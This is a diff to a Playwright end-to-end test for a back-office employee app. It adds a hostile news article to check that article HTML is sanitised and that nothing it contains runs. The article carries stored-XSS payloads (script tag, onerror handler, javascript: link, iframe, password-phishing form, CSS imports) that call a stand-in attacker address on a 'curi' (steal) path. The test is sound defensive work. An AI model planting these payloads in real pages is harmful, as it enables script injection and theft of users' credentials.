@@ -1,6 +1,28 @@
 import type { Page } from "@playwright/test";
 import { expect, signInThroughPage, test } from "./support/fixtures";
-import { ATTACKER_ORIGIN, DEMO_ARTIKEL } from "../../backoffice/src/db/seed/artikel.js";
+import { DEMO_ARTIKEL } from "../../backoffice/src/db/seed/artikel.js";
+import { AVATAR_SIZE } from "../../backoffice/src/db/seed/photo.js";
+
+/** A loopback address nothing listens on: what the hostile body tries to reach. */
+const ATTACKER_ORIGIN = "http://127.0.0.1:9";
+
+/** Published by this test only: the demo news carries nothing hostile. */
+const HOSTILE_ARTIKEL = {
+  judul: "Uji Tampilan Artikel: Konten dengan Kode Berbahaya",
+  kategori: "berita",
+  waktu_terbit: "2026-12-12 09:00:00",
+  konten: `
+<p>Artikel ini memeriksa bahwa aplikasi hanya menampilkan format teks dari isi artikel.
+Jika Anda membaca kalimat ini tanpa muncul dialog apa pun, pemeriksaan berhasil.</p>
+<script>alert("skrip berjalan"); fetch("${ATTACKER_ORIGIN}/curi?dari=script");</script>
+<img src="/uploads/artikel/tidak-ada.png" alt="" onerror="alert('onerror berjalan'); fetch('${ATTACKER_ORIGIN}/curi?dari=onerror')">
+<p><a href="javascript:alert('tautan javascript');fetch('${ATTACKER_ORIGIN}/curi?dari=tautan')">Tautan berbahaya</a></p>
+<iframe src="${ATTACKER_ORIGIN}/curi?dari=iframe" width="300" height="100"></iframe>
+<form action="${ATTACKER_ORIGIN}/curi"><input name="password" placeholder="Password"><button>Kirim</button></form>
+<style>@import url("${ATTACKER_ORIGIN}/curi?dari=style"); body { display: none; }</style>
+<p style="background-image: url('${ATTACKER_ORIGIN}/curi?dari=css')">Bagian akhir artikel.</p>
+`,
+} as const;
 
 const naturalWidth = (page: Page, selector: string) =>
   page.locator(selector).evaluate((img: HTMLImageElement) => img.naturalWidth);
@@ -29,6 +51,7 @@ test.describe("against the development back office", () => {
     page.on("request", (r) => {
       if (r.url().startsWith(ATTACKER_ORIGIN)) attacker.push(r.url());
     });
+    backoffice.addArtikel(HOSTILE_ARTIKEL);
     await signInThroughPage(page, backoffice.url, nip, password);
 
     // The profile tab, with the seeded photo.
@@ -36,7 +59,9 @@ test.describe("against the development back office", () => {
     const profile = page.locator(".pegawai-detail:visible");
     await expect(profile.locator(".list-tile-a1").first()).toHaveText("NAMA" + andi.nama);
     await expect(profile.locator(".list-tile-a1").nth(1)).toHaveText("NIP" + nip);
-    await expect.poll(() => naturalWidth(page, ".pegawai-detail .pegawai-avatar img")).toBe(16);
+    await expect
+      .poll(() => naturalWidth(page, ".pegawai-detail .pegawai-avatar img"))
+      .toBe(AVATAR_SIZE);
 
     // Change of password: a too-short one is refused, then the change goes through.
     const baru = "sandi Baru&2026";
@@ -67,7 +92,7 @@ test.describe("against the development back office", () => {
     await page.getByText("Berita").click();
     const rows = page.locator(".artikel-row:visible");
     const news = DEMO_ARTIKEL.filter((a) => a.kategori === "berita");
-    await expect(rows).toHaveCount(news.length);
+    await expect(rows).toHaveCount(news.length + 1);
     await expect(rows.first().locator("strong")).toHaveText(
       "Pemkab Tirtameru Luncurkan Layanan Kehadiran Berbasis Ponsel",
     );
@@ -90,7 +115,7 @@ test.describe("against the development back office", () => {
     await expect.poll(() => naturalWidth(page, ".artikel-header img")).toBe(400);
     await expect.poll(() => naturalWidth(page, ".artikel-konten img")).toBe(480);
 
-    // The seeded hostile article shows its text and runs nothing.
+    // The hostile article shows its text and runs nothing.
     await page
       .locator("ion-header", { hasText: "Detail Berita" })
       .locator("ion-back-button")
